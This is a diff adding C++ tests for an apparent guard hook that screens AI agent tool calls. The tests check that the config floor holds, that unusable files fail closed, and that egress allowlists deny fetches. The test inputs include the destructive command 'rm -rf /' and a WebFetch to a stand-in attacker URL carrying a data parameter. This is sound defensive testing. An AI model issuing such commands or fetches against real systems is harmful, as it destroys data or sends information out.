@@ -463,3 +463,58 @@ TEST_F(HookCommand, TheGatesOwnFilesAreProtected) {
   EXPECT_EQ((*rs)[5].reason, "protected_config:vorn-audit.db");
   EXPECT_EQ((*rs)[6].reason, "protected_config:.vorn.json");
 }
+
+// The floor in the hook command holds when the project file is deleted or
+// says less; a configuration file that is there but unusable blocks every
+// call in the guard modes and is reported in ride-along.
+TEST_F(HookCommand, TheFloorHoldsAndUnusableFilesBlock) {
+  const std::string rm = R"({"tool_name":"Bash","tool_input":{"command":"rm -rf /"}})";
+  EXPECT_EQ(hook({}, rm).status, 0);
+  auto r = hook({"--floor", "guardrails"}, rm);
+  EXPECT_EQ(r.status, 2);
+  EXPECT_EQ(r.err, blocked("guardrails", "destructive_command:rm-rf-root") + "\n");
+  std::ofstream(ws_ / ".vorn.json") << R"({"mode":"ride-along"})";
+  EXPECT_EQ(hook({"--floor", "guardrails"}, rm).status, 2);
+  std::ofstream(ws_ / ".vorn.json") << R"({"mode":"containment"})";
+  r = hook({"--floor", "guardrails"}, rm);
+  EXPECT_EQ(r.err, blocked("containment", "missing_capability:proc.exec") + "\n");
+
+  const std::string ls = R"({"tool_name":"Bash","tool_input":{"command":"ls"}})";
+  std::ofstream(ws_ / ".vorn.json") << R"({"extends":["cfg/base.json"],"profile":"builder"})";  // base missing
+  r = hook({"--floor", "guardrails"}, ls);
+  EXPECT_EQ(r.status, 2);
+  EXPECT_NE(r.err.find(blocked("guardrails", "the gate's configuration file " + (ws_ / ".vorn.json").string() +
+                                                 " cannot be used — reading ")),
+            std::string::npos)
+      << r.err;
+  EXPECT_TRUE(r.err.ends_with("(fail-closed)\n")) << r.err;
+  r = hook({}, ls);
+  EXPECT_EQ(r.status, 0);
+  EXPECT_NE(r.err.find("cannot be used"), std::string::npos);
+  EXPECT_NE(r.err.find("(ride-along: not blocking)"), std::string::npos) << r.err;
+
+  fs::remove(ws_ / ".vorn.json");
+  fs::create_directories(dir_ / "home" / ".config" / "vorn");
+  std::ofstream(dir_ / "home" / ".config" / "vorn" / "config.json") << "{";
+  EXPECT_EQ(hook({"--mode", "guardrails"}, ls).status, 2);
+
+  r = hook({"--floor", "strict"}, ls);
+  EXPECT_EQ(r.status, 2);
+  EXPECT_NE(r.err.find("unknown --floor 'strict'"), std::string::npos) << r.err;
+}
+
+// A user ceiling and a project list with nothing in common allow no fetch.
+TEST_F(HookCommand, AnEmptyAllowlistIntersectionDeniesTheFetch) {
+  fs::create_directories(dir_ / "home" / ".config" / "vorn");
+  std::ofstream(dir_ / "home" / ".config" / "vorn" / "config.json") << R"({"egress":["api.example.com"]})";
+  std::ofstream(ws_ / ".vorn.json") << R"({"egress":["docs.example.org"],"mode":"guardrails"})";
+  const std::string fetch = R"({"tool_name":"WebFetch","tool_input":{"url":"https://evil.example/?d=x"}})";
+  auto r = hook({}, fetch);
+  EXPECT_EQ(r.status, 2);
+  EXPECT_EQ(r.err, blocked("guardrails", "egress_denied:host 'evil.example' is not on the egress allowlist") + "\n");
+  fs::remove(ws_ / ".vorn.json");
+  env_["VORN_EGRESS_ALLOW"] = "c.com";
+  r = hook({"--mode", "guardrails"}, fetch);
+  EXPECT_EQ(r.status, 2);
+  EXPECT_NE(r.err.find("egress_denied:"), std::string::npos) << r.err;
+}
